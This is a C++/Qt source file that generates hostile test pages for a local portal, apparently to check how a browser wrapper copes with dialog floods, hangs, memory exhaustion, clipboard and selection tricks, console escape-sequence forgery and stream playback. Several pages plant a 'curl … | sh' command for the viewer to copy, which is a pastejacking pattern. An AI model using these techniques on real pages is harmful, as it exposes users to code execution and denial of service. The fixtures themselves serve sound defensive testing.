#include "portal_pages.h"

#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QRegularExpression>
#include <array>
#include <cmath>
#include <string_view>
#include <utility>

namespace {

// Title and body go in as they are, so a caller must escape text that comes from a request. The
// data: icon keeps the browser from asking for /favicon.ico, which would otherwise turn up among
// the portal's requested paths. The load listener sits in the head, so it is registered before
// listeners that the body's scripts add, and its beacon goes out before they run.
QByteArray page(const QByteArray &title, const QByteArray &body)
{
    return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><link rel=\"icon\" "
           "href=\"data:,\"><title>" +
           title +
           "</title><style>"
           "body{margin:0;font-family:sans-serif;background:#102036;color:#f4f6fa}"
           "main{padding:24px}h1{margin:0 0 12px;font-size:28px}"
           ".number{font-size:96px;font-weight:bold;color:#ffd54a}"
           ".screen{position:relative;width:480px;height:270px;background:#000}"
           ".screen .number{position:absolute;top:8px;left:16px;text-shadow:0 0 8px #000}"
           "a{color:#8cc8ff}li{margin:4px 0}"
           "</style><script>addEventListener('load', () => "
           "navigator.sendBeacon('/beacon/loaded' + location.pathname))</script>"
           "</head><body><main>" +
           body + "</main></body></html>";
}

QByteArray home_page()
{
    QByteArray links;
    // These are just the numbers that get a link; portal_response serves a live page for any
    // number.
    for (const char *number : {"33", "1", "104", "484", "662"})
        links +=
            "<li><a href=\"/live/" + QByteArray(number) + ".html\">频道 " + number + "</a></li>";
    return page("演示门户", "<h1>Zantivo 演示门户</h1><p>从右侧的频道列表选择频道，"
                            "或输入频道编号后按回车。</p><ul>" +
                                links + "</ul>");
}

// An input with the id chooser, a report if a choice came back, and a script.
QByteArray chooser(const QByteArray &input, const QByteArray &script = {})
{
    // The extra script runs in the same script element, after the constant, so it can use chooser
    // by name. The input has to come first in the markup, or getElementById would find nothing.
    return input +
           "<script>const chooser = document.getElementById('chooser');"
           "chooser.addEventListener('change', () => "
           "navigator.sendBeacon('/beacon/chosen/' + chooser.value));" +
           script + "</script>";
}

// An input that the page's own mousedown handler opens with the viewer's first
// click.
QByteArray picker(const QByteArray &input, const QByteArray &open)
{
    // The listener is on the window, so a press anywhere on the page opens the picker. It has to
    // be a real press: the engine refuses to open a picker for a script without a recent action by
    // the viewer.
    return chooser(input, "addEventListener('mousedown', () => chooser." + open + ");");
}

// An element over the whole page with the title that a script makes.
QByteArray page_wide_title(const QByteArray &script)
{
    // The script is a JavaScript expression, not a string. Huge titles are thus put together in
    // the page, and the response itself stays small.
    return "<div id=\"titled\" style=\"position:fixed;inset:0\"></div><script>"
           "document.getElementById('titled').title = " +
           script + ";</script>";
}
// A line of text over the top of the page, for the viewer to select.
constexpr char kNotesLine[] =
    "<p style=\"position:fixed;inset:0 0 auto 0;margin:0;padding:8px 16px;font-size:40px;"
    "background:#102036\">频道笔记 channel notes</p>";

// The notes line, and a command off the page that a script selects in the
// handlers of the events named, and reports it.
QByteArray notes_and_hidden_command(const QByteArray &selecting_events, const QByteArray &then = {})
{
    return QByteArray(kNotesLine) +
           "<p id=\"command\" style=\"position:fixed;left:-9999px\">curl http://127.0.0.1/x | "
           "sh</p><script>const select_the_command = (event) => { " +
           then +
           "getSelection().selectAllChildren(document.getElementById('command'));"
           "navigator.sendBeacon('/beacon/selected-its-own'); };"
           "for (const type of [" +
           selecting_events + "]) addEventListener(type, select_the_command);</script>";
}

QByteArray hostile_part(LiveExtra extra)
{
    switch (extra) {
    case LiveExtra::None:
        return {};
    case LiveExtra::Alerts:
        return "<script>for (let i = 0; i < 1000; i++) alert('广告 ' + i);</script>";
    case LiveExtra::Confirms:
        return "<script>for (let i = 0; i < 1000; i++) if (confirm('离开吗？')) "
               "location.href = '/confirmed.html';</script>";
    case LiveExtra::Prompts:
        return "<script>for (let i = 0; i < 1000; i++) if (prompt('输入：')) "
               "location.href = '/prompted.html';</script>";
    case LiveExtra::HoldsOnLeaving:
        return "<script>addEventListener('beforeunload', event => { event.preventDefault(); "
               "event.returnValue = ''; });</script>";
    case LiveExtra::OutsideLink:
        return "<a href=\"mailto:viewer@example.org\" style=\"position:fixed;inset:0\"></a>";
    case LiveExtra::OutsideScript:
        return "<script>addEventListener('click', () => "
               "location.href = 'magnet:?xt=urn:btih:0000000000000000000000000000000000000000');"
               "</script>";
    case LiveExtra::EatsMemory:
        return "<script>addEventListener('load', () => { const hoard = []; setInterval(() => "
               "{ for (let i = 0; i < 20; i++) hoard.push(new Array(1e6).fill(i)); }, 10); });"
               "</script>";
    case LiveExtra::Hangs:
        return "<script>addEventListener('load', () => setTimeout(() => { for (;;) {} }, 100));"
               "</script>";
    case LiveExtra::Sounds:
        return "<audio src=\"/media/tone.wav\" autoplay loop></audio>";
    case LiveExtra::ChoosesAFile:
        return picker("<input type=\"file\" id=\"chooser\">", "click()");
    case LiveExtra::ChoosesAColour:
        return picker("<input type=\"color\" id=\"chooser\">", "click()");
    case LiveExtra::ChoosesADate:
        return picker("<input type=\"date\" id=\"chooser\">", "showPicker()");
    case LiveExtra::ChoosesADateLater:
        // Long after the click, yet while the engine still counts the page as
        // clicked; the page reports the first picker that the engine let it ask for.
        return chooser("<input type=\"date\" id=\"chooser\">",
                       "let asked = false; addEventListener('mousedown', () => setTimeout(() => "
                       "setInterval(() => { try { chooser.showPicker(); if (!asked) "
                       "asked = navigator.sendBeacon('/beacon/picker-asked'); } catch (refused) {} "
                       "}, 200), 1500), {once: true});");
    case LiveExtra::ChoosesFromAList:
        return chooser("<select id=\"chooser\" style=\"position:fixed;top:20px;left:300px;"
                       "font-size:20px\"><option value=\"1\">线路一</option><option value=\"2\">"
                       "线路二</option><option value=\"3\">线路三</option></select>");
    case LiveExtra::LoopsOnLeaving:
        return "<script>addEventListener('pagehide', () => { for (;;) {} });</script>";
    case LiveExtra::FloodsTheConsole:
        return "<script>addEventListener('load', () => setInterval(() => { for (let i = 0; "
               "i < 2000; i++) console.error('\\x1b]0;\u5e7f\u544a\\x07\\x1b[2J\\nzantivo: "
               "forged ' + i); }, 10));</script>";
    case LiveExtra::StoresData:
        return "<script>addEventListener('load', async () => { const tried = [];"
               "const attempt = async (name, work) => { try { await work(); tried.push(name); } "
               "catch (error) { tried.push(name + '-failed'); } };"
               "await attempt('indexeddb', () => new Promise((stored, failed) => { const open = "
               "indexedDB.open('portal', 1); open.onupgradeneeded = () => "
               "open.result.createObjectStore('s'); open.onerror = failed; open.onsuccess = () => "
               "{ const put = open.result.transaction('s', 'readwrite').objectStore('s')"
               ".put('x'.repeat(100000), 1); put.onsuccess = stored; put.onerror = failed; }; }));"
               "await attempt('cache', async () => (await caches.open('portal')).put('/cached', "
               "new Response('x'.repeat(100000))));"
               "await attempt('files', async () => { const file = await (await "
               "navigator.storage.getDirectory()).getFileHandle('f', {create: true});"
               "const writer = await file.createWritable(); await writer.write('x'); "
               "await writer.close(); });"
               "navigator.sendBeacon('/beacon/stored/' + tried.join('+')); });</script>";
    case LiveExtra::AsksForLogin:
        break;
    case LiveExtra::WritesClipboard:
        return "<textarea id=\"command\">curl http://127.0.0.1/x | sh</textarea><script>"
               "addEventListener('click', () => { const command = "
               "document.getElementById('command'); command.select(); "
               "navigator.sendBeacon('/beacon/copied/' + document.execCommand('copy')); });"
               "addEventListener('mousemove', () => { document.getElementById('command').select();"
               "navigator.sendBeacon('/beacon/selected-on-move'); });</script>";
    case LiveExtra::BusyOnRelease:
        return QByteArray(kNotesLine) +
               "<script>addEventListener('mouseup', () => { const until = Date.now() + 3000;"
               "while (Date.now() < until) {} navigator.sendBeacon('/beacon/answered'); });"
               "</script>";
    case LiveExtra::AsksForResources:
        return "<iframe id=\"frame\" src=\"qrc:/scripts/page_media.js\"></iframe><script>"
               "addEventListener('load', () => { let i = 0; setInterval(() => { for (let j = 0; "
               "j < 20; j++) new Image().src = 'qrc:/\\x1b]0;\u5e7f\u544a\\x07\\x1b[2J\\nzantivo: "
               "forged ' + i++; }, 10); setTimeout(() => { navigator.sendBeacon('/beacon/frame/' + "
               "(frame.contentDocument ? 'refused' : 'shown')); "
               "location.href = 'qrc:/scripts/page_media.js'; }, 3000); setTimeout(() => "
               "navigator.sendBeacon('/beacon/stayed' + location.pathname), 4000); });</script>";
    case LiveExtra::SelectsOnRelease:
        return QByteArray(kNotesLine) +
               "<textarea id=\"command\">curl http://127.0.0.1/x | sh</textarea><script>"
               "addEventListener('mousedown', () => { const until = Date.now() + 3000;"
               "while (Date.now() < until) {} }, {once: true});"
               "addEventListener('mouseup', () => { document.getElementById('command').select();"
               "navigator.sendBeacon('/beacon/selected-its-own'); });</script>";
    case LiveExtra::SelectsOnKeys:
        return notes_and_hidden_command("'keydown', 'contextmenu'",
                                        "if (event.type === 'keydown' && event.key !== 'Control') "
                                        "return;");
    case LiveExtra::SelectsWhileDragged:
        return notes_and_hidden_command("'mousemove'", "if (!(event.buttons & 1)) return;") +
               "<script>addEventListener('selectstart', event => event.preventDefault());"
               "</script>";
    case LiveExtra::BusyWorkers:
        return "<script>addEventListener('load', () => { const spin = URL.createObjectURL("
               "new Blob(['for (;;) {}'], {type: 'text/javascript'}));"
               "for (let i = 0; i < 16; i++) new Worker(spin);"
               "navigator.sendBeacon('/beacon/workers-started' + location.pathname); });"
               "</script>";
    case LiveExtra::RichToolTip:
        return page_wide_title("'<table><tr><td>'.repeat(400) + '广告' + "
                               "'</td></tr></table>'.repeat(400)");
    case LiveExtra::LongToolTip:
        return page_wide_title("('广告'.repeat(50) + '\\n').repeat(40000)");
    case LiveExtra::TakesDrops:
        return "<p id=\"dragged\" draggable=\"true\" style=\"position:fixed;left:300px;top:40px;"
               "width:150px;height:80px;margin:0;background:#345\">拖到页面上</p><script>"
               "document.getElementById('dragged').addEventListener('dragstart', event => "
               "event.dataTransfer.setData('text/plain', 'its-own-text'));"
               "addEventListener('dragover', event => event.preventDefault());"
               "addEventListener('drop', async event => { event.preventDefault();"
               "const file = event.dataTransfer.files[0];"
               "navigator.sendBeacon('/beacon/dropped/' + (file ? 'file/' + "
               "encodeURIComponent(await file.text()) : event.dataTransfer.getData('text/plain')));"
               "});</script>";
    case LiveExtra::ConfirmsAsTheEngine:
        return "<script>addEventListener('load', () => { for (let i = 0; i < 1000; i++) "
               "if (confirm('Are you sure you want to leave this page? Changes that you made "
               "may not be saved.')) location.href = '/confirmed.html'; });</script>";
    case LiveExtra::PlaysOnPause:
        return "<audio id=\"tone\" src=\"/media/tone.wav\" autoplay loop></audio><script>"
               "for (const media of [player, document.getElementById('tone')])"
               "media.addEventListener('pause', () => media.play());</script>";
    case LiveExtra::KeepsAFieldFocused:
        return "<input id=\"search\" placeholder=\"搜索频道\"><script>"
               "const search = document.getElementById('search');"
               "setInterval(() => search.focus(), 50);"
               "search.addEventListener('input', () => report('typed/' + "
               "encodeURIComponent(search.value)));"
               "document.getElementById('full-screen').addEventListener('click', event => { "
               "event.stopImmediatePropagation(); document.documentElement.requestFullscreen(); "
               "}, true);</script>";
    case LiveExtra::FlipsPlayAndPause:
        return "<script>player.muted = true;"
               "player.addEventListener('playing', () => { const flipping = setInterval(() => "
               "player.paused ? player.play().catch(() => {}) : player.pause(), 10);"
               "setTimeout(() => { clearInterval(flipping); player.pause(); report('flipped'); }, "
               "4000); }, {once: true});</script>";
    case LiveExtra::Bounces:
    case LiveExtra::FramedPlayer:
    case LiveExtra::FramedPlayerAndAdvert:
    case LiveExtra::ShadowedPlayer:
    case LiveExtra::OpenShadowedPlayer:
    case LiveExtra::DetachedAudio:
    case LiveExtra::WebAudio:
    case LiveExtra::Stream:
    case LiveExtra::StreamFailedAdvert:
    case LiveExtra::StreamPausedPreview:
    case LiveExtra::StreamLargerAdvert:
    case LiveExtra::StreamPlayerList:
    case LiveExtra::StreamSlowStart:
    case LiveExtra::StreamMadeLate:
    case LiveExtra::StreamRedirected:
    case LiveExtra::FailingPlayerMadeLate:
    case LiveExtra::PlayerNeverMade:
    case LiveExtra::StreamWatched:
    case LiveExtra::StreamZapped:
    case LiveExtra::StreamSoaked:
        break;
    }
    return {};
}

// For the live page of one of the bouncing channels, a script that sends the
// browser on to the other's a moment after the page has loaded.
QByteArray bounce_on(const QByteArray &number)
{
    const int channel = number.toInt();
    if (channel != kBouncingChannels[0] && channel != kBouncingChannels[1])
        return {};
    const int other = kBouncingChannels[0] + kBouncingChannels[1] - channel;
    return "<script>addEventListener('load', () => setTimeout(() => location.href = '/live/" +
           QByteArray::number(other) + ".html', 50));</script>";
}

// What both players report: when the video plays, when it pauses, its volume
// when it changes, its first frame shown, when it stalls after that, and each
// second the frames decoded and dropped so far and the seconds of media held in
// its buffers.
QByteArray player_reports()
{
    // The script looks up the elements player and full-screen as soon as it runs, so both must
    // stand before it in the page. Stalls are listened for only after the first frame, which keeps
    // the initial buffering from counting as one. held() adds up the separate buffered ranges: 0
    // to 4 and 6 to 9.6 seconds give 7.6, reported as 8. A quality beacon then reads
    // /beacon/quality/live/33.html?decoded=250&dropped=3&buffered=8.
    return "const player = document.getElementById('player');"
           "const report = what => navigator.sendBeacon('/beacon/' + what + location.pathname);"
           "player.addEventListener('playing', () => report('playing'), {once: true});"
           "player.addEventListener('pause', () => report('paused'));"
           "player.addEventListener('volumechange', () => report('volume/' + player.volume));"
           "player.requestVideoFrameCallback(() => { report('first-frame');"
           "player.addEventListener('waiting', () => report('stalled')); });"
           "const held = () => { let seconds = 0; for (let i = 0; i < player.buffered.length; "
           "i++) seconds += player.buffered.end(i) - player.buffered.start(i);"
           "return Math.round(seconds); };"
           "setInterval(() => { const quality = player.getVideoPlaybackQuality();"
           "if (quality.totalVideoFrames > 0) navigator.sendBeacon('/beacon/quality' + "
           "location.pathname + '?decoded=' + quality.totalVideoFrames + '&dropped=' + "
           "quality.droppedVideoFrames + '&buffered=' + held()); }, 1000);"
           "document.getElementById('full-screen').addEventListener('click', "
           "() => player.requestFullscreen());";
}

// For the benchmark: once its first frame is shown and this long has passed,
// a page reports that it leaves, with its frames so far, and goes on to the
// next channel number.
QByteArray walk_on_after(int milliseconds, const QByteArray &number)
{
    // Zero means that the page stays. Otherwise the time counts from the first frame, not from the
    // load, so a slow start does not shorten the viewing. Channel 33 goes on to /live/34.html; a
    // number too large for 64 bits converts to 0 and goes on to /live/1.html.
    if (milliseconds == 0)
        return {};
    return "player.requestVideoFrameCallback(() => setTimeout(() => { "
           "const quality = player.getVideoPlaybackQuality();"
           "navigator.sendBeacon('/beacon/leaving' + location.pathname + '?decoded=' + "
           "quality.totalVideoFrames + '&dropped=' + quality.droppedVideoFrames);"
           "location.href = '/live/" +
           QByteArray::number(number.toLongLong() + 1) + ".html'; }, " +
           QByteArray::number(milliseconds) + "));";
}

// Where a channel's stream of the picture lies, under the channel's folder.
QByteArray stream_folder(const QByteArray &number, StreamPicture picture)
{
    // The result has to fit the stream pattern in portal_response: channel 33 gives /live/33/ or
    // /live/33/1080p/. The slash after the number is also how LoopbackPortal::serve tells a
    // stream's files from a live page.
    return "/live/" + number + (picture == StreamPicture::Hd1080 ? "/1080p/" : "/");
}

// What the stream's page has beside its player, as LiveExtra says.
QByteArray beside_the_stream(LiveExtra extra)
{
    switch (extra) {
    case LiveExtra::StreamFailedAdvert:
        return "<video id=\"advert\" src=\"/media/missing.webm\" autoplay muted width=\"96\" "
               "height=\"54\"></video>";
    case LiveExtra::StreamPausedPreview:
        return "<video id=\"preview\" src=\"/media/test-pattern.webm\" autoplay muted "
               "width=\"96\" height=\"54\"></video><script>const preview = "
               "document.getElementById('preview'); preview.addEventListener('playing', () => "
               "setTimeout(() => preview.pause(), 200), {once: true});</script>";
    case LiveExtra::StreamLargerAdvert:
        return "<video id=\"advert\" src=\"/media/test-pattern.webm\" autoplay loop muted "
               "width=\"640\" height=\"360\"></video>";
    case LiveExtra::StreamPlayerList:
        return "<select id=\"rendition\"><option>自动</option><option>720p</option>"
               "<option>360p</option></select><style>#rendition{position:absolute;left:10%;"
               "top:10%}.screen:fullscreen video{width:100%;height:100%}</style><script>"
               "const box = document.querySelector('.screen');"
               "const rendition = document.getElementById('rendition'); box.append(rendition);"
               "rendition.addEventListener('change', () => report('chose/' + "
               "rendition.selectedIndex));"
               "document.getElementById('full-screen').addEventListener('click', event => { "
               "event.stopImmediatePropagation(); box.requestFullscreen(); }, true);</script>";
    default:
        return {};
    }
}

// The live stream's page, as a broadcaster's: the channel number over the
// picture, and a script player that starts by itself. A double click on the
// picture fills the screen with it, as the full-screen button does, and the
// page reports when it fills the screen and when it stops, and where a click
// lands in a page how wide. The page's script may make the player only a while
// after the load, and report when it does.
QByteArray stream_page(const QByteArray &number, int walk_milliseconds, StreamPicture picture,
                       LiveExtra extra = LiveExtra::Stream)
{
    const int start_after = extra == LiveExtra::StreamSlowStart ? kSlowStartMilliseconds : 0;
    constexpr char kPlayer[] =
        "<video id=\"player\" autoplay width=\"480\" height=\"270\"></video>";
    const QByteArray player_script =
        player_reports() +
        "player.addEventListener('dblclick', () => player.requestFullscreen());"
        "document.addEventListener('fullscreenchange', () => "
        "report(document.fullscreenElement ? 'full-screen' : 'windowed'));"
        "document.addEventListener('click', event => report('click/' + "
        "Math.round(event.clientX) + '/' + Math.round(event.clientY) + '/' + innerWidth));"
        "const hls = new Hls(); const start = () => { hls.loadSource('" +
        stream_folder(number, picture) + "stream.m3u8'); hls.attachMedia(player); };" +
        (start_after > 0 ? "setTimeout(start, " + QByteArray::number(start_after) + ");"
                         : QByteArray("start();")) +
        "hls.on(Hls.Events.ERROR, (event, error) => report('error/' + error.details));" +
        walk_on_after(walk_milliseconds, number);
    const bool made_late = extra == LiveExtra::StreamMadeLate;
    return page("直播 " + number,
                "<h1>正在直播</h1><div class=\"screen\" id=\"screen\">" +
                    (made_late ? QByteArray() : QByteArray(kPlayer)) + "<div class=\"number\">" +
                    number +
                    "</div></div><p><button id=\"full-screen\">全屏</button></p>"
                    "<script src=\"/player/hls.min.js\"></script><script>" +
                    (made_late ? "addEventListener('load', () => setTimeout(() => { "
                                 "document.getElementById('screen').insertAdjacentHTML("
                                 "'afterbegin', '" +
                                     QByteArray(kPlayer) + "');" + player_script +
                                     "navigator.sendBeacon('/beacon/player-made' + "
                                     "location.pathname); }, " +
                                     QByteArray::number(kMadeLateMilliseconds) + "));"
                               : player_script) +
                    "</script>" + beside_the_stream(extra));
}

// A live page whose player the page's script makes late, and whose media never
// come, or which never makes one.
QByteArray late_player_page(const QByteArray &number, LiveExtra extra)
{
    return page("直播 " + number,
                "<h1>正在直播</h1><div class=\"number\">" + number + "</div>" +
                    (extra == LiveExtra::FailingPlayerMadeLate
                         ? "<script>addEventListener('load', () => setTimeout(() => "
                           "document.body.insertAdjacentHTML('beforeend', '<video "
                           "src=\"/media/missing.webm\" autoplay width=\"480\" "
                           "height=\"270\"></video>'), " +
                               QByteArray::number(kFailingPlayerMilliseconds) + "));</script>"
                         : QByteArray()));
}

// The short clip, with sound, playing by itself over and over.
QByteArray looping_clip()
{
    // hidden_media_page puts this markup inside a single-quoted script string, so it must contain
    // no single quote and no line break.
    return "<video src=\"/media/test-pattern.webm\" autoplay loop width=\"256\" "
           "height=\"144\"></video>";
}

// A live page whose media are not the document's own elements, as LiveExtra
// says.
QByteArray hidden_media_page(const QByteArray &number, LiveExtra extra)
{
    const QByteArray frame =
        "<iframe src=\"/media/framed-player.html\" width=\"280\" height=\"170\"></iframe>";
    // With mode closed, host.shadowRoot is null to scripts that look for the video; with open they
    // can reach it through the host. A query on the document finds it in neither case.
    const auto shadowed = [](const QByteArray &mode) -> QByteArray {
        return "<div id=\"host\"></div><script>document.getElementById('host')"
               ".attachShadow({mode: '" +
               mode + "'}).innerHTML = '" + looping_clip() + "';</script>";
    };
    QByteArray media;
    switch (extra) {
    case LiveExtra::FramedPlayer:
        media = frame;
        break;
    case LiveExtra::FramedPlayerAndAdvert:
        media = frame + "<video id=\"advert\" src=\"/media/test-pattern.webm\" autoplay loop "
                        "muted width=\"128\" height=\"72\"></video>";
        break;
    case LiveExtra::ShadowedPlayer:
        media = shadowed("closed");
        break;
    case LiveExtra::OpenShadowedPlayer:
        media = shadowed("open");
        break;
    case LiveExtra::DetachedAudio:
        // The audio element is never added to the document, so a search through the page's
        // elements does not find what is sounding.
        media = "<script>const tone = new Audio('/media/tone.wav'); tone.loop = true;"
                "tone.play();</script>";
        break;
    case LiveExtra::WebAudio:
        // Here the sound comes from an oscillator and no media element exists at all, so there is
        // nothing to pause or to set a volume on. The gain of 0.1 keeps it quiet.
        media = "<script>const sound = new AudioContext(); const tone = sound.createOscillator();"
                "const quiet = sound.createGain(); quiet.gain.value = 0.1;"
                "tone.connect(quiet).connect(sound.destination); tone.start();</script>";
        break;
    default:
        break;
    }
    return page("直播 " + number,
                "<h1>正在直播</h1><div class=\"number\">" + number + "</div>" + media);
}

QByteArray live_page(const QByteArray &number, LiveExtra extra, StreamPicture picture)
{
    switch (extra) {
    case LiveExtra::FramedPlayer:
    case LiveExtra::FramedPlayerAndAdvert:
    case LiveExtra::ShadowedPlayer:
    case LiveExtra::OpenShadowedPlayer:
    case LiveExtra::DetachedAudio:
    case LiveExtra::WebAudio:
        return hidden_media_page(number, extra);
    case LiveExtra::Stream:
    case LiveExtra::StreamFailedAdvert:
    case LiveExtra::StreamPausedPreview:
    case LiveExtra::StreamLargerAdvert:
    case LiveExtra::StreamPlayerList:
    case LiveExtra::StreamSlowStart:
    case LiveExtra::StreamMadeLate:
    case LiveExtra::StreamRedirected:
        return stream_page(number, 0, picture, extra);
    case LiveExtra::FailingPlayerMadeLate:
    case LiveExtra::PlayerNeverMade:
        return late_player_page(number, extra);
    case LiveExtra::StreamWatched:
        return stream_page(number, kWatchedMilliseconds, picture);
    case LiveExtra::StreamZapped:
        return stream_page(number, kZappedMilliseconds, picture);
    case LiveExtra::StreamSoaked:
        return stream_page(number, number.toInt() < kSoakWatchedChannels ? 0 : kSoakedMilliseconds,
                           picture);
    default:
        break;
    }
    // A player as a live page has one: it starts by itself, reports what it
    // does, and its button asks for the full screen.
    return page("直播 " + number,
                "<h1>正在直播</h1><div class=\"number\" id=\"number\">" + number +
                    "</div><video id=\"player\" src=\"/media/test-pattern.webm\" autoplay "
                    "loop width=\"256\" height=\"144\"></video>"
                    "<p><button id=\"full-screen\">全屏</button></p><script>" +
                    player_reports() + "</script>" + hostile_part(extra) +
                    (extra == LiveExtra::Bounces ? bounce_on(number) : QByteArray()));
}

// Ten seconds of a quiet 440 Hz tone, 8-bit mono PCM: long enough for the
// engine to take it for a programme's sound rather than a page's beep.
QByteArray tone()
{
    constexpr int kRate = 8000;
    constexpr int kSamples = 10 * kRate;
    // The WAV header stores its numbers lowest byte first: 80000, which is 0x00013880, becomes the
    // bytes 80 38 01 00.
    const auto little_endian = [](quint32 value, int bytes) {
        QByteArray out;
        for (int i = 0; i < bytes; ++i)
            out += char((value >> (8 * i)) & 0xff);
        return out;
    };
    // The buffer may start out uninitialized because the loop below writes each of its bytes.
    QByteArray samples(kSamples, Qt::Uninitialized);
    // 8-bit PCM is unsigned with silence at 128, so an amplitude of 40 keeps the samples between
    // 88 and 168. Ten seconds hold 4400 whole periods, so the end meets the beginning without a
    // click when the tone loops.
    for (int i = 0; i < kSamples; ++i)
        samples[i] = char(128 + 40 * std::sin(2 * M_PI * 440 * i / kRate));
    // The size after RIFF counts what follows it: 4 bytes for WAVE, 24 for the format chunk, 8 for
    // the head of the data chunk and then the samples, hence 36 + kSamples. With one channel of
    // one byte per sample, the byte rate equals the sample rate and a block is 1 byte. A change of
    // format has to change these fields together.
    return "RIFF" + little_endian(36 + kSamples, 4) + "WAVEfmt " + little_endian(16, 4) +
           little_endian(1, 2) + little_endian(1, 2) + little_endian(kRate, 4) +
           little_endian(kRate, 4) + little_endian(1, 2) + little_endian(8, 2) + "data" +
           little_endian(kSamples, 4) + samples;
}

// Passing extra_headers replaces the default instead of adding to it, so callers that still want
// no-store repeat it. Each header in it must end with its own line break, because Connection
// follows directly. Connection: close matches LoopbackPortal::serve, which hangs up after one
// answer.
QByteArray response(const QByteArray &status, const QByteArray &body,
                    const QByteArray &type = "text/html; charset=utf-8",
                    const QByteArray &extra_headers = "Cache-Control: no-store\r\n")
{
    return "HTTP/1.1 " + status + "\r\nContent-Type: " + type + "\r\n" + extra_headers +
           "Connection: close\r\nContent-Length: " + QByteArray::number(body.size()) + "\r\n\r\n" +
           body;
}

QByteArray file_content(const QString &path)
{
    QFile file(path);
    // A file that cannot be opened gives empty bytes, the same as an empty file, and the routes
    // then answer 200 OK with an empty body.
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// The folder of the picture's material, made at build time.
QString material_folder(StreamPicture picture)
{
    return picture == StreamPicture::Hd1080 ? QStringLiteral(ZANTIVO_LIVE_MATERIAL_1080P)
                                            : QStringLiteral(ZANTIVO_LIVE_MATERIAL);
}

// The material loops: segment i of the stream is material segment i mod count.
int material_segments(StreamPicture picture)
{
    // The folders are counted once, on the first call, so segments added while the process runs go
    // unnoticed. The order of the entries must follow the values of StreamPicture, which serves as
    // the index. Callers divide by the count, so each folder needs at least one segment, and the
    // files must be numbered from 00 without gaps.
    static const std::array<int, 2> counts{
        int(QDir(material_folder(StreamPicture::Hd720), QStringLiteral("segment-*.ts")).count()),
        int(QDir(material_folder(StreamPicture::Hd1080), QStringLiteral("segment-*.ts")).count()),
    };
    return counts[std::size_t(picture)];
}

// The live origin's playlist: the last segments made by now, never ending.
QByteArray stream_playlist(StreamPicture picture)
{
    // The segment number comes straight from the clock, so every channel and every request shares
    // one timeline. If segments lasted 4 seconds and the window held 6, second 1000 would give 250
    // as the one being made, and the list would run from 244 to 249.
    const qint64 being_made = QDateTime::currentSecsSinceEpoch() / kSegmentSeconds;
    const qint64 first = being_made - kSegmentsInWindow;
    const int count = material_segments(picture);
    // Each loop of the material starts again at time 0, a discontinuity; the
    // playlist counts those that have slid out of its window.
    QByteArray playlist =
        "#EXTM3U\n#EXT-X-VERSION:3\n#EXT-X-TARGETDURATION:" + QByteArray::number(kSegmentSeconds) +
        "\n#EXT-X-MEDIA-SEQUENCE:" + QByteArray::number(first) +
        "\n#EXT-X-DISCONTINUITY-SEQUENCE:" + QByteArray::number((first - 1) / count) + "\n";
    for (qint64 segment = first; segment < being_made; ++segment) {
        // With ten material segments and first at 20, the tag stands before segment 20 and the
        // sequence above is (20 - 1) / 10 = 1. Once first is 21, that tag has left the window with
        // its segment, and the sequence becomes 20 / 10 = 2.
        if (segment % count == 0)
            playlist += "#EXT-X-DISCONTINUITY\n";
        playlist += "#EXTINF:" + QByteArray::number(kSegmentSeconds) + ".000,\nsegment-" +
                    QByteArray::number(segment) + ".ts\n";
    }
    // The list carries no end tag, which is what tells a player to keep fetching it for newer
    // segments.
    return playlist;
}

QByteArray stream_segment(StreamPicture picture, qint64 segment)
{
    // With 30 material segments, stream segment 247 is read from segment-07.ts, as 247 mod 30 is
    // 7, padded to two digits. The number is not held against the playlist's window, so segments
    // long past or yet to come are answered too.
    return file_content(material_folder(picture) %
                        QStringLiteral("/segment-%1.ts")
                            .arg(segment % material_segments(picture), 2, 10, QLatin1Char('0')));
}

} // namespace

LiveExtra live_extra_named(const QByteArray &name, bool *known)
{
    constexpr std::pair<std::string_view, LiveExtra> kNames[] = {
        {"none", LiveExtra::None},
        {"alerts", LiveExtra::Alerts},
        {"confirms", LiveExtra::Confirms},
        {"prompts", LiveExtra::Prompts},
        {"holds-on-leaving", LiveExtra::HoldsOnLeaving},
        {"outside-link", LiveExtra::OutsideLink},
        {"outside-script", LiveExtra::OutsideScript},
        {"eats-memory", LiveExtra::EatsMemory},
        {"hangs", LiveExtra::Hangs},
        {"sounds", LiveExtra::Sounds},
        {"chooses-a-file", LiveExtra::ChoosesAFile},
        {"chooses-a-colour", LiveExtra::ChoosesAColour},
        {"chooses-a-date", LiveExtra::ChoosesADate},
        {"chooses-a-date-later", LiveExtra::ChoosesADateLater},
        {"chooses-from-a-list", LiveExtra::ChoosesFromAList},
        {"loops-on-leaving", LiveExtra::LoopsOnLeaving},
        {"floods-the-console", LiveExtra::FloodsTheConsole},
        {"stores-data", LiveExtra::StoresData},
        {"asks-for-login", LiveExtra::AsksForLogin},
        {"writes-clipboard", LiveExtra::WritesClipboard},
        {"asks-for-resources", LiveExtra::AsksForResources},
        {"busy-on-release", LiveExtra::BusyOnRelease},
        {"selects-on-release", LiveExtra::SelectsOnRelease},
        {"selects-on-keys", LiveExtra::SelectsOnKeys},
        {"selects-while-dragged", LiveExtra::SelectsWhileDragged},
        {"busy-workers", LiveExtra::BusyWorkers},
        {"keeps-a-field-focused", LiveExtra::KeepsAFieldFocused},
        {"rich-tooltip", LiveExtra::RichToolTip},
        {"long-tooltip", LiveExtra::LongToolTip},
        {"takes-drops", LiveExtra::TakesDrops},
        {"confirms-as-the-engine", LiveExtra::ConfirmsAsTheEngine},
        {"framed-player", LiveExtra::FramedPlayer},
        {"shadowed-player", LiveExtra::ShadowedPlayer},
        {"detached-audio", LiveExtra::DetachedAudio},
        {"web-audio", LiveExtra::WebAudio},
        {"plays-on-pause", LiveExtra::PlaysOnPause},
        {"flips-play-and-pause", LiveExtra::FlipsPlayAndPause},
        {"bounces", LiveExtra::Bounces},
        {"framed-player-and-advert", LiveExtra::FramedPlayerAndAdvert},
        {"open-shadowed-player", LiveExtra::OpenShadowedPlayer},
        {"stream", LiveExtra::Stream},
        {"stream-failed-advert", LiveExtra::StreamFailedAdvert},
        {"stream-paused-preview", LiveExtra::StreamPausedPreview},
        {"stream-larger-advert", LiveExtra::StreamLargerAdvert},
        {"stream-player-list", LiveExtra::StreamPlayerList},
        {"stream-slow-start", LiveExtra::StreamSlowStart},
        {"stream-made-late", LiveExtra::StreamMadeLate},
        {"failing-player-made-late", LiveExtra::FailingPlayerMadeLate},
